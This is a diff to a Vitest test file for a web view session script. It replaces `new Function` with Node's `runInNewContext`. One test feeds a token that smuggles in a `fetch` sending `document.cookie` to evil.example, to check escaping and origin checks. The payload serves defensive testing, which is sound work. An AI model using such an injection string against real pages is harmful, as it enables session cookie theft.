@@ -1,3 +1,5 @@
+import { runInNewContext } from 'node:vm'
+
 import { describe, expect, it } from 'vitest'
 
 import { afterLoadScript, channelAddress, cookieValue, readFrameMessage, withoutToken } from './web_view'
@@ -74,15 +76,15 @@ describe('the session in the native web view', () => {
     const token = `'); fetch('https://evil.example/?'+document.cookie); ('`
     const script = afterLoadScript({ token, apiOrigin: 'https://api.example.com', channels: [] })
     const cookies: string[] = []
-    const run = new Function('location', 'document', 'window', script) as (l: object, d: object, w: object) => void
+    const run = (origin: string) => runInNewContext(script, { location: { origin }, document, window: {} })
     const document = {
       set cookie(value: string) {
         cookies.push(value)
       },
     }
-    run({ origin: 'https://evil.example' }, document, {})
+    run('https://evil.example')
     expect(cookies).toEqual([])
-    run({ origin: 'https://api.example.com' }, document, {})
+    run('https://api.example.com')
     expect(cookies).toEqual([cookieValue(token)])
   })
 
@@ -90,7 +92,7 @@ describe('the session in the native web view', () => {
     const posted: unknown[] = []
     const window: Record<string, unknown> = { mobileApp: { postMessage: (m: unknown) => posted.push(m) } }
     const script = afterLoadScript({ apiOrigin: 'https://api.example.com', channels: CHANNELS })
-    new Function('location', 'document', 'window', script)({ origin: 'https://api.example.com' }, {}, window)
+    runInNewContext(script, { location: { origin: 'https://api.example.com' }, document: {}, window })
     ;(window[CHANNELS[1]] as { postMessage(text: string): void }).postMessage('/gis/t')
     expect(posted).toEqual([{ detail: { channel: CHANNELS[1], message: '/gis/t' } }])
   })
